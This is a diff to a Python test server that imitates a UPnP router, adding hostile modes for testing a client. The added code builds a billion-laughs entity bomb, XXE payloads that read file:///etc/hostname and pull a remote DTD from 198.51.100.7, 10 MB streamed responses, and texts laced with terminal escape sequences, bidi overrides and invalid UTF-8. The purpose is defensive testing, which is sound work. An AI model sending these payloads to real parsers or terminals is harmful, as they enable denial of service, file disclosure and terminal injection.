@@ -12,6 +12,13 @@ the --faults JSON file at every datagram and request, so a test can switch it wh
   {"mode": "doctype"}     a description with a document type declaration
   {"mode": "big"}         the first location's description is larger than 256 KiB; the
                           second location (on --extra) is a full one
+  {"mode": "bomb"}        a description whose DTD nests entities (billion laughs)
+  {"mode": "external"}    a description whose DTD names external entities (a local file, a URL)
+  {"mode": "huge"}        a 10 MB description with its Content-Length
+  {"mode": "huge-chunked"}  a 10 MB description in chunks, without a length
+  {"mode": "escapes"}     the full router, its texts (description and SOAP answers) full of
+                          C1 controls, bidirectional overrides and line breaks (still XML)
+  {"mode": "raw-escapes"}  the same with raw ESC sequences and invalid UTF-8 (no longer XML)
   {"fail": "GetStatusInfo"}  that action answers 500 (with any mode)
   {"replies": "dup"}      two search replies with the same location
   {"replies": "foreign"}  one reply whose location is on a host outside the network
@@ -85,6 +92,48 @@ def description(kinds):
             "<serviceList>" + services + "</serviceList></device></deviceList></device></root>")
 
 
+# What a hostile router puts into its texts. XML allows C1 controls (U+009B is the one-byte
+# CSI), bidirectional overrides, NEL and line breaks, so these reach a reader that accepts
+# the document; the raw form adds ESC sequences, BEL, BS, DEL and bytes that are no UTF-8,
+# which make the document malformed.
+XML_HOSTILE_TEXT = "\u009b31mRed\u009b2J\u009d0;owned\u009c\u0085\u202eevil\u202c\u2066x\u2069\u2028\r\n\t"
+RAW_HOSTILE_TEXT = ("\x1b[31mRed\x1b[0m\x1b[2J\x1b]0;owned\x07\x1b]8;;http://198.51.100.7/\x1b\\link"
+                    "\x1b]8;;\x1b\\\x08\x7f")
+BAD_UTF8 = b"\xff\xfe\xc3\x28\xed\xa0\x80"
+HUGE_BYTES = 10 * 1024 * 1024
+
+
+def bomb():
+    levels = ['<!ENTITY l0 "lol">'] + ['<!ENTITY l%d "%s">' % (i, ("&l%d;" % (i - 1)) * 10) for i in range(1, 10)]
+    return ('<?xml version="1.0"?>\n<!DOCTYPE root [' + "".join(levels) + "]>"
+            + description(kinds_for("full"))[len('<?xml version="1.0"?>\n'):].replace(
+                "<manufacturer>Zelvra Test Labs", "<manufacturer>&l9;"))
+
+
+def external():
+    return ('<?xml version="1.0"?>\n<!DOCTYPE root [<!ENTITY file SYSTEM "file:///etc/hostname">'
+            '<!ENTITY web SYSTEM "http://198.51.100.7/x.xml"><!ENTITY % remote SYSTEM "http://198.51.100.7/d.dtd">'
+            "%remote;]>"
+            + description(kinds_for("full"))[len('<?xml version="1.0"?>\n'):].replace(
+                "<manufacturer>Zelvra Test Labs", "<manufacturer>&file;&web;"))
+
+
+def escaped(text):
+    return text.replace("&", "&amp;").replace("<", "&lt;")
+
+
+def hostile(raw):
+    return escaped(RAW_HOSTILE_TEXT).encode("utf-8") + BAD_UTF8 if raw else escaped(XML_HOSTILE_TEXT).encode("utf-8")
+
+
+def hostile_description(raw):
+    body = description(kinds_for("full")).encode("utf-8")
+    for tag in (b"manufacturer", b"modelName", b"modelNumber", b"firmwareVersion"):
+        start = body.index(b"<" + tag + b">") + len(tag) + 2
+        body = body[:start] + hostile(raw) + body[start:]
+    return body
+
+
 def kinds_for(mode):
     return {"ppp": ["ppp", "common"], "no-dsl": ["ip", "common"]}.get(mode, ["ip", "common", "dsl"])
 
@@ -103,6 +152,32 @@ class Handler(http.server.BaseHTTPRequestHandler):
         self.end_headers()
         self.wfile.write(data)
 
+    def stream(self, total, chunked):
+        """A description that never ends before `total` bytes: a valid start, then a comment."""
+        head = description(kinds_for("full")).encode("utf-8")
+        head = head[:head.index(b"<device>")] + b"<!--"
+        self.send_response(200)
+        self.send_header("Content-Type", "text/xml")
+        if chunked:
+            self.send_header("Transfer-Encoding", "chunked")
+        else:
+            self.send_header("Content-Length", str(total))
+        self.end_headers()
+        block = b"x" * 65536
+        sent = 0
+        try:
+            for piece in [head] + [block] * (total // len(block) + 1):
+                piece = piece[:total - sent]
+                if not piece:
+                    break
+                self.wfile.write(b"%x\r\n%s\r\n" % (len(piece), piece) if chunked else piece)
+                sent += len(piece)
+            if chunked:
+                self.wfile.write(b"0\r\n\r\n")
+        except OSError:
+            pass  # the client stopped reading at its limit
+        log({"event": "streamed", "bytes": sent})
+
     def do_GET(self):
         f = faults()
         local = self.connection.getsockname()[0]
@@ -112,6 +187,16 @@ class Handler(http.server.BaseHTTPRequestHandler):
             return self.reply(404, "")
         if mode == "big" and local != ARGS.extra:
             return self.reply(200, description(kinds_for("full")) + "<!--" + "x" * 300000 + "-->")
+        if mode == "bomb":
+            return self.reply(200, bomb())
+        if mode == "external":
+            return self.reply(200, external())
+        if mode in ("escapes", "raw-escapes"):
+            return self.reply(200, hostile_description(mode == "raw-escapes"))
+        if mode == "huge":
+            return self.stream(HUGE_BYTES, chunked=False)
+        if mode == "huge-chunked":
+            return self.stream(HUGE_BYTES, chunked=True)
         if mode == "doctype":
             return self.reply(200, '<?xml version="1.0"?>\n<!DOCTYPE root [<!ENTITY a "b">]>'
                               + description(kinds_for("full"))[len('<?xml version="1.0"?>\n'):])
@@ -128,7 +213,9 @@ class Handler(http.server.BaseHTTPRequestHandler):
         if f.get("fail") == action or action not in ANSWERS:
             return self.reply(500, "")
         service = soap_action.strip('"').split("#")[0]
-        values = "".join("<%s>%s</%s>" % (k, v, k) for k, v in ANSWERS[action].items())
+        answers = ANSWERS[action]
+        values = "".join("<%s>%s%s</%s>" % (k, v, "" if f.get("mode") != "escapes" else escaped(XML_HOSTILE_TEXT), k)
+                         for k, v in answers.items())
         self.reply(200, '<?xml version="1.0"?>\n<s:Envelope xmlns:s="http://schemas.xmlsoap.org/soap/envelope/" '
                    's:encodingStyle="http://schemas.xmlsoap.org/soap/encoding/"><s:Body>'
                    '<u:%sResponse xmlns:u="%s">%s</u:%sResponse></s:Body></s:Envelope>'
